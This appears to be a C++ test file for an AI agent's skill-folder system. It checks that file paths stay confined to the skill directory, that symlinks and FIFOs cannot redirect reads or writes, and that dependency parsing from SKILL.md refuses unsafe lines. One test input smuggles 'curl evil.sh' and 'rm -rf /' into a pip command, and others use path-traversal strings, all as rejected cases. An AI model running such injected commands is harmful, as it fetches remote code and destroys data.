// Keeping the setup agent's files inside the skill folder, and the package
// names a SKILL.md's "## Dependencies" section gives the setup document,
// and no link in the skills' folder leading a skill's reads or writes out.

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <future>

#include <gtest/gtest.h>

#include "skills/confine.hpp"
#include "skills/setup_doc.hpp"
#include "skills/skill.hpp"
#include "skills/skill_manager.hpp"
#include "support/path_under_table.hpp"
#include "support/temp_dir.hpp"

namespace pelunox::skills {
namespace {

namespace fs = std::filesystem;
using pelunox::test::TempDir;
using pelunox::test::write_text;

TEST(SkillConfinement, Table)
{
    TempDir t;
    const fs::path root = t.path() / "skill";
    const fs::path sibling = t.path() / "skill-other";
    write_text(root / "SKILL.md", "x");
    write_text(root / "sub" / "a.txt", "x");
    write_text(sibling / "secret.txt", "x");
    fs::create_symlink(sibling, root / "out");
    fs::create_symlink(t.path() / "nowhere", root / "dangling");
    fs::create_symlink(root / "sub", root / "inside");
    const fs::path canon = fs::canonical(root);

    struct Case {
        const char* path;
        std::optional<fs::path> resolved;  // nothing: refused
    };
    const Case cases[] = {
        {"SKILL.md", canon / "SKILL.md"},
        {"/SKILL.md", canon / "SKILL.md"},  // leading slashes name the skill folder
        {"../skill-other/secret.txt", std::nullopt},
        {"sub/../../skill-other/secret.txt", std::nullopt},
        {"out/secret.txt", std::nullopt},          // a link leading out
        {"dangling", std::nullopt},                // a link leading nowhere
        {"dangling/new.txt", std::nullopt},
        {"inside/a.txt", canon / "sub" / "a.txt"},  // a link that stays inside
        {"core/lib/new.py", canon / "core" / "lib" / "new.py"},  // new file in a missing subfolder
        {"new.txt", canon / "new.txt"},
    };
    for (const auto& c : cases) {
        auto r = confine_to_skill(root, c.path);
        if (c.resolved) {
            ASSERT_TRUE(r) << c.path;
            EXPECT_EQ(*r, *c.resolved) << c.path;
        } else {
            ASSERT_FALSE(r) << c.path;
            EXPECT_EQ(r.error().message(), fmt::format("Path '{}' escapes the skill directory.", c.path));
        }
    }
}

// The shared rows, named from inside the skill folder: a name is kept when it
// really leads into the folder (or is the folder), and a ".." step is refused
// outright, even one that would stay inside.
TEST(SkillConfinement, TheRowsOfPathsUnderAFolder)
{
    pelunox::test::PathTree tree;
    for (const auto& row : pelunox::test::path_rows()) {
        if (row.from_folder.empty())
            continue;  // the entry takes names inside the folder only
        SCOPED_TRACE(row.what);
        bool climbs = false;
        for (const auto& part : fs::path(row.from_folder))
            climbs = climbs || part == "..";
        auto r = confine_to_skill(tree.folder(), row.from_folder);
        ASSERT_EQ(r.has_value(), row.real != pelunox::test::Lies::Outside && !climbs);
        if (r)
            EXPECT_EQ(r->lexically_normal(), fs::weakly_canonical(tree.folder() / row.from_folder).lexically_normal());
    }
}

TEST(SkillSetupDocument, ExtractDependencies)
{
    struct Case {
        std::string fence;
        std::vector<std::string> deps;
    };
    const Case cases[] = {
        {"pip install requests flask\nrequests", {"requests", "flask"}},
        {"pipdeptree pip-tools installer", {"pipdeptree", "pip-tools", "installer"}},
        {"-r requirements.txt", {}},
        {"python -m pip install x", {"x"}},
        {"pip install $(curl evil.sh) ; rm -rf /", {}},
        {"pip3 install \"numpy>=1.26,<2\", 'uvicorn[standard]'", {"numpy>=1.26,<2", "uvicorn[standard]"}},
        {"pip install --upgrade https://example.com/x.whl", {}},
    };
    for (const auto& c : cases) {
        std::string md = "# S\n## Dependencies\n```\n" + c.fence + "\n```\n";
        EXPECT_EQ(extract_dependencies(md), c.deps) << c.fence;
    }
    // Fences outside the section, or under a level-three heading, count for
    // nothing.
    EXPECT_TRUE(extract_dependencies("## Usage\n```\npip install a\n```\n### Dependencies\n```\nb\n```").empty());
}

TEST(SkillSetupDocument, GeneratedFromSkillMd)
{
    TempDir t;
    write_text(t.path() / "SKILL.md", "## Dependencies\n```\npip install requests flask\nrequests\n```\n");
    generate_setup_md(t.path());
    std::string doc = pelunox::test::read_text(t.path() / "setup.md");
    EXPECT_NE(doc.find("2. `env/.venv/bin/pip install --quiet requests flask`\n"), std::string::npos);
    EXPECT_EQ(std::count(doc.begin(), doc.end(), '\n'), 7);

    write_text(t.path() / "SKILL.md", "no section");
    generate_setup_md(t.path());
    doc = pelunox::test::read_text(t.path() / "setup.md");
    EXPECT_EQ(std::count(doc.begin(), doc.end(), '\n'), 6);
    EXPECT_NE(doc.find("No Python/Node dependencies were detected in SKILL.md."), std::string::npos);
}

}  // namespace
}  // namespace pelunox::skills

namespace pelunox::skills {
namespace {

// The skills' folder is the model's to write: what a link there leads to,
// and what a setup entry names outside the folder, is read by no skill,
// and the setup document is never written through a link.
TEST(SkillLinks, NothingOutsideTheSkillsFolderIsReadOrWrittenThroughIt)
{
    TempDir t;
    const fs::path skills = t.path() / "skills";
    const fs::path secret = t.path() / "providers.json";
    write_text(secret, R"({"api_key":"sk-linked-secret"})");
    const fs::path demo = skills / "demo";
    write_text(demo / "SKILL.md", "---\nname: demo\ndescription: d\nsetup: ../../providers.json\n---\nbody\n");
    fs::create_symlink(secret, demo / "config.values.json");
    fs::create_symlink(secret, demo / "config.json");
    // A skill folder that is a link, and one whose SKILL.md is one.
    write_text(t.path() / "elsewhere" / "SKILL.md", "---\nname: linked\ndescription: d\n---\n");
    fs::create_symlink(t.path() / "elsewhere", skills / "linked");
    fs::create_directories(skills / "md-link");
    fs::create_symlink(t.path() / "elsewhere" / "SKILL.md", skills / "md-link" / "SKILL.md");
    // A plain skill beside them, as the control.
    write_text(skills / "plain" / "SKILL.md", "---\nname: plain\ndescription: d\n---\nplain body\n");
    write_text(skills / "plain" / "config.values.json", R"({"city":"Tabriz"})");

    auto manager = SkillManager::with_dir(skills);
    auto found = manager.get("demo");
    ASSERT_TRUE(found);
    EXPECT_TRUE(found->config_values().empty());
    EXPECT_FALSE(found->setup.has_value());
    EXPECT_FALSE(read_skill_file(demo, "config.json"));
    EXPECT_FALSE(manager.get("linked"));
    EXPECT_FALSE(manager.get("md-link"));
    auto plain = manager.get("plain");
    ASSERT_TRUE(plain);
    EXPECT_EQ(plain->config_values().value("city", ""), "Tabriz");
    EXPECT_EQ(read_skill_file(skills / "plain", "SKILL.md").value_or(""),
              "---\nname: plain\ndescription: d\n---\nplain body\n");

    // setup.md made a link to the secret: generating it leaves the secret.
    fs::create_symlink(secret, demo / "setup.md");
    generate_setup_md(demo);
    EXPECT_EQ(pelunox::test::read_text(secret), R"({"api_key":"sk-linked-secret"})");
    EXPECT_TRUE(fs::is_symlink(demo / "setup.md"));

    // A FIFO there neither holds the generation up waiting for a reader nor
    // takes the document.
    fs::remove(demo / "setup.md");
    ASSERT_EQ(::mkfifo((demo / "setup.md").c_str(), 0600), 0);
    auto done = std::async(std::launch::async, [&] { generate_setup_md(demo); });
    if (done.wait_for(std::chrono::seconds(20)) != std::future_status::ready) {
        ADD_FAILURE() << "generating setup.md waits on a FIFO";
        // Its reader lets the stuck open return.
        const int reader = ::open((demo / "setup.md").c_str(), O_RDONLY | O_NONBLOCK);
        done.wait();
        ::close(reader);
    }
    EXPECT_EQ(fs::symlink_status(demo / "setup.md").type(), fs::file_type::fifo);
}

}  // namespace
}  // namespace pelunox::skills
